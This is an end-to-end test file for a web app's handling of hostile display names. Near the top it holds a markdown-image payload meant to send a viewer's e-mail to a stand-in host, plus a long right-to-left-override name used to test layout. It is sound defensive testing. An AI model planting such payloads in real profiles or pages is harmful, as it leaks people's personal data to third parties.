import type { Page } from 'playwright-core';
import { alertsOf, asPerson, baseUrl, openSession, registerPerson, signedInSessionPerTest, storeSignIn, type Person, type Session } from './browser';
import type { Listed, Stored } from './browser';
import type { User } from '../../modules/models/records';
import { DEMO_APP_ID } from '../../jest/demoIds';

// A name that, read as markup, would draw a picture whose address carries the viewer's e-mail address.
const LEAK_HOST = 'leak.test';
const HOSTILE_NAME = `![](https://${LEAK_HOST}/{{user.email}})`;

async function hostilePoster(text: string): Promise<{ person: Person; postId: string }> {
  const person = await registerPerson('hostile');
  const user = await asPerson<Stored<User>>(person, `users/${person.user.id}`);
  await asPerson(person, `users/${person.user.id}`, { method: 'PUT', body: JSON.stringify({ ...user, displayName: HOSTILE_NAME }) });
  await asPerson(person, 'appusers', { method: 'POST', body: JSON.stringify({ app: DEMO_APP_ID, user: person.user.id, lastTOSDate: new Date().toISOString() }) });
  const post = await asPerson<{ id: string }>(person, 'posts', {
    method: 'POST',
    body: JSON.stringify({ app: DEMO_APP_ID, user: person.user.id, roles: ['PUBLIC'], text, type: 'POST' }),
  });
  return { person, postId: post.id };
}

describe('a person whose name is written as markup', () => {
  const demo = signedInSessionPerTest();

  test('is reported by the demo user: the dialog shows the name as typed and nothing is fetched for it', async () => {
    const { page } = demo.session;
    const acknowledge = alertsOf(page);
    const hosts: string[] = [];
    page.on('request', (request) => hosts.push(new URL(request.url()).hostname));
    const text = `Look at my name ${Date.now()}`;
    const { person, postId } = await hostilePoster(text);

    await page.goto(baseUrl());
    await page.getByText('Newsfeed', { exact: true }).last().click();
    const card = page.getByTestId(`post-${postId}`);
    await card.getByText(text).waitFor();
    await card.getByText(HOSTILE_NAME, { exact: true }).waitFor();
    await card.getByRole('button').first().click();
    // The profile is drawn before the dialog opens over it, so the screen is looked at without a dialog half slid in.
    const reportButton = page.getByLabel('Report user. Button', { exact: true }).filter({ visible: true });
    await reportButton.waitFor();
    await reportButton.click();
    await page.getByText(`Report ${HOSTILE_NAME}`, { exact: true }).waitFor();
    await page.getByLabel('Reason for report', { exact: true }).fill('Odd name');
    await page.getByLabel('Confirm. Button', { exact: true }).filter({ visible: true }).click();
    await acknowledge('The user has been reported to a moderator for review.');

    const reports = await demo.read<Listed<{ object: string; message: string }>>(`userreports?object=${person.user.id}`);
    expect(reports.items.map(({ object, message }) => ({ object, message }))).toEqual([{ object: person.user.id, message: 'Odd name' }]);
    expect(hosts.filter((host) => host.endsWith(LEAK_HOST))).toEqual([]);
    expect(await page.locator(`img[src*="${LEAK_HOST}"]`).count()).toBe(0);
  });
});

// A right-to-left override and 3,000 characters: drawn whole, it would push what stands beside it off the screen.
const TURNED = `\u202E${'nimdA '.repeat(500)}`;
const TURNED_CUT = `\u2068${Array.from(TURNED).slice(0, 40).join('')}…\u2069`;

async function personNamed(prefix: string, displayName: string): Promise<Person> {
  const person = await registerPerson(prefix);
  const user = await asPerson<Stored<User>>(person, `users/${person.user.id}`);
  await asPerson(person, `users/${person.user.id}`, { method: 'PUT', body: JSON.stringify({ ...user, displayName }) });
  await asPerson(person, 'appusers', { method: 'POST', body: JSON.stringify({ app: DEMO_APP_ID, user: person.user.id, lastTOSDate: new Date().toISOString() }) });
  return person;
}

// The box's height, and whether it lies within the window's width.
const boxOf = async (page: Page, selector: string) =>
  page
    .locator(selector)
    .filter({ visible: true })
    .first()
    .evaluate((element) => {
      const box = element.getBoundingClientRect();
      return { height: box.height, isOnScreen: box.left >= 0 && box.right <= window.innerWidth };
    });

describe('a person whose name turns the text around it and is 3,000 characters long', () => {
  let session: Session;
  let me: Person;
  let turned: Person;

  beforeEach(async () => {
    session = await openSession();
    [me, turned] = await Promise.all([personNamed('host', 'Host'), personNamed('turned', TURNED)]);
    await storeSignIn(session.page, me.token, me.user);
  });

  afterEach(async () => {
    await session.close();
  });

  test('as a friend to challenge: the picker keeps the row one line with its checkbox on screen, and the To line names them cut', async () => {
    const { page } = session;
    const request = await asPerson<{ id: string }>(me, 'invitations', {
      method: 'POST',
      body: JSON.stringify({ creator: me.user.id, target: turned.user.id, type: 'ADD_FRIEND' }),
    });
    await asPerson(turned, `invitations/${request.id}`, { method: 'PUT', body: JSON.stringify({ id: request.id, viewed: true, accepted: true, completed: true }) });
    await page.goto(`${baseUrl()}/app/activity?activityId=650000000000000000001501`);
    await page.getByLabel('Challenge friend. Button', { exact: true }).filter({ visible: true }).click();
    const row = page.getByRole('checkbox', { name: `select ${TURNED_CUT} button`, exact: true });
    await row.waitFor();
    // The round mark inside the row, hidden from readers as the row is the checkbox.
    expect(await boxOf(page, '[role="checkbox"] [aria-hidden="true"]')).toEqual({ height: expect.any(Number), isOnScreen: true });
    expect((await row.boundingBox())!.height).toBeLessThan(120);
    await row.click();
    await page.getByLabel('Select. Button', { exact: true }).filter({ visible: true }).click();
    const to = page.getByText(`To\u00A0${TURNED_CUT}`, { exact: true }).filter({ visible: true });
    await to.waitFor();
    expect((await to.boundingBox())!.height).toBeLessThan(120);
  });

  test('as a viewer of the person’s results: the insight row keeps its disconnect control on screen, and the dialog names them cut', async () => {
    const { page } = session;
    await asPerson(turned, 'teams', { method: 'POST', body: JSON.stringify({ type: 'INSIGHTS', app: DEMO_APP_ID, admins: [turned.user.id], users: [me.user.id] }) });
    await page.goto(`${baseUrl()}/app/insights`);
    const disconnect = page.getByLabel(`Disconnect ${TURNED_CUT}. Button`, { exact: true }).filter({ visible: true });
    await disconnect.waitFor();
    const control = await disconnect.boundingBox();
    expect(control!.x + control!.width).toBeLessThanOrEqual(page.viewportSize()!.width);
    await disconnect.click();
    const question = `Are you sure you would like to disconnect from user  ${TURNED_CUT}? Please note that by clicking confirm you will remove their access to your results.`;
    await page.getByText(question, { exact: true }).filter({ visible: true }).waitFor();
    await page.getByLabel('Confirm. Button', { exact: true }).filter({ visible: true }).waitFor();
  });
});
